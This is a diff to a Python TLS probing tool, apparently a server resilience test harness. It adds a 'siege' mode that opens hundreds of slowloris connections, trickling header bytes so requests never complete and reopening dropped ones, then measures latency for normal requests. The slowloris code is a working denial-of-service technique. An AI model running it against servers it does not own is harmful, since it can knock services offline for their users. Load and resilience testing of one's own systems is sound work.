@@ -14,6 +14,16 @@
       requests again. Prints `alone_ms=<median> with_idle_ms=<median>
       still_open=<n> opened=<n>`.
 
+  tlsprobe.py siege --idle N --slow M [--trickle-seconds T] [--samples K]
+      Times K fresh requests with no other connection open, then opens M
+      slowloris connections (each completes its TLS handshake, sends the
+      start of a request and then one more header byte every T seconds,
+      never ending its head; one the server closes is opened again) and N
+      keep-alive connections (one request each, then idle). Once all are
+      open, times K fresh requests again. Prints `alone_p50_ms= alone_p99_ms= attack_p50_ms=
+      attack_p99_ms= failed= slow_open= slow_closed= slow_failed_opens=
+      idle_still_open=` (a failed timed request is counted, not timed).
+
   tlsprobe.py fresh --seconds S
       Makes fresh-connection requests one after the other for S seconds;
       prints `ok=<n> failed=<n>` and the first errors on stderr.
@@ -29,6 +39,7 @@ import ssl
 import statistics
 import subprocess
 import sys
+import threading
 import time
 
 
@@ -183,6 +194,138 @@ def cmd_idle(args):
             c.close()
 
 
+def percentile(values, p):
+    """The p-th percentile (nearest rank) of a non-empty list."""
+    ordered = sorted(values)
+    rank = max(1, -(-len(ordered) * p // 100))
+    return ordered[int(rank) - 1]
+
+
+class Slowloris:
+    """Connections that never finish their request head."""
+
+    def __init__(self, ctx, args):
+        self.ctx, self.args = ctx, args
+        self.lock = threading.Lock()
+        self.conns = []
+        self.closed = 0
+        self.failed_opens = 0
+        self.stopping = threading.Event()
+
+    def open_one(self):
+        try:
+            conn = connect(self.ctx, self.args, timeout=5.0)
+            conn.sendall(f"GET {self.args.path} HTTP/1.1\r\nHost: {self.args.host}:{self.args.port}\r\n".encode())
+        except Exception:
+            with self.lock:
+                self.failed_opens += 1
+            return
+        with self.lock:
+            self.conns.append([conn, 0])
+
+    def trickle(self):
+        # One header line a byte at a time: "X-a: b" and CRLF, over and over.
+        line = b"X-a: b\r\n"
+        while not self.stopping.wait(self.args.trickle_seconds):
+            with self.lock:
+                conns = list(self.conns)
+            lost = []
+            for entry in conns:
+                conn, sent = entry
+                try:
+                    conn.sendall(line[sent % len(line):sent % len(line) + 1])
+                    entry[1] = sent + 1
+                except Exception:
+                    lost.append(entry)
+            if lost:
+                with self.lock:
+                    for entry in lost:
+                        self.conns.remove(entry)
+                        self.closed += 1
+                        entry[0].close()
+                # A real attacker comes back.
+                for _ in lost:
+                    if self.stopping.is_set():
+                        break
+                    self.open_one()
+
+    def close(self):
+        self.stopping.set()
+        with self.lock:
+            for conn, _ in self.conns:
+                conn.close()
+
+
+def timed_requests(ctx, args, count):
+    """count fresh requests; (times in ms of those answered 200, failures)."""
+    times, failed = [], 0
+    for _ in range(count):
+        try:
+            times.append(fresh_request(ctx, args))
+        except Exception as e:
+            failed += 1
+            print(f"timed request failed: {type(e).__name__}: {e}", file=sys.stderr)
+        time.sleep(args.pause_ms / 1000.0)
+    return times, failed
+
+
+def cmd_siege(args):
+    ctx = make_context(args.ca)
+    fresh_request(ctx, args)  # warm-up
+    alone, alone_failed = timed_requests(ctx, args, args.samples)
+    held = []
+    slow = Slowloris(ctx, args)
+    trickler = threading.Thread(target=slow.trickle, daemon=True)
+    try:
+        trickler.start()
+        opened_at = time.perf_counter()
+        for _ in range(args.slow):
+            slow.open_one()
+            # A server that takes no more connections: the timed requests
+            # below show what that means for a normal one.
+            if slow.failed_opens >= 3:
+                break
+        print(f"opened {args.slow} slow connections in {time.perf_counter() - opened_at:.1f}s", file=sys.stderr)
+        # The idle ones last, so that the server's keep-alive limit (5 s for
+        # the agent and this nginx) has not closed them before the timed
+        # requests end.
+        idle_failed = 0
+        for _ in range(args.idle):
+            try:
+                conn = connect(ctx, args)
+            except Exception as e:
+                idle_failed += 1
+                print(f"idle connection failed: {type(e).__name__}: {e}", file=sys.stderr)
+                if idle_failed >= 3:
+                    break
+                continue
+            held.append(conn)
+            status, _ = request(conn, args)
+            if status != 200:
+                raise SystemExit(f"version answered {status} on idle connection {len(held)}")
+        time.sleep(args.settle_seconds)
+        attack, attack_failed = timed_requests(ctx, args, args.samples)
+        idle_open = sum(1 for c in held if still_open(c))
+        with slow.lock:
+            slow_open = len(slow.conns)
+        if not alone:
+            raise SystemExit(f"no timed request answered without the attack ({alone_failed} failed)")
+        # Requests that all failed have no latency: shown as 0.
+        attack_p50 = percentile(attack, 50) if attack else 0
+        attack_p99 = percentile(attack, 99) if attack else 0
+        print(
+            f"alone_p50_ms={percentile(alone, 50):.2f} alone_p99_ms={percentile(alone, 99):.2f} "
+            f"attack_p50_ms={attack_p50:.2f} attack_p99_ms={attack_p99:.2f} idle_failed_opens={idle_failed} "
+            f"failed={alone_failed + attack_failed} slow_open={slow_open} slow_closed={slow.closed} "
+            f"slow_failed_opens={slow.failed_opens} idle_still_open={idle_open}",
+            flush=True,
+        )
+    finally:
+        slow.close()
+        for c in held:
+            c.close()
+
+
 def cmd_fresh(args):
     ctx = make_context(args.ca)
     ok = failed = 0
@@ -223,8 +366,15 @@ def main():
     f = sub.add_parser("fresh")
     f.add_argument("--seconds", type=float, required=True)
     f.add_argument("--pause-ms", type=float, default=20.0)
+    g = sub.add_parser("siege")
+    g.add_argument("--idle", type=int, default=64)
+    g.add_argument("--slow", type=int, default=256)
+    g.add_argument("--trickle-seconds", type=float, default=1.0)
+    g.add_argument("--settle-seconds", type=float, default=0.5)
+    g.add_argument("--samples", type=int, default=50)
+    g.add_argument("--pause-ms", type=float, default=20.0)
     args = p.parse_args()
-    {"startup": cmd_startup, "idle": cmd_idle, "fresh": cmd_fresh}[args.cmd](args)
+    {"startup": cmd_startup, "idle": cmd_idle, "fresh": cmd_fresh, "siege": cmd_siege}[args.cmd](args)
 
 
 if __name__ == "__main__":
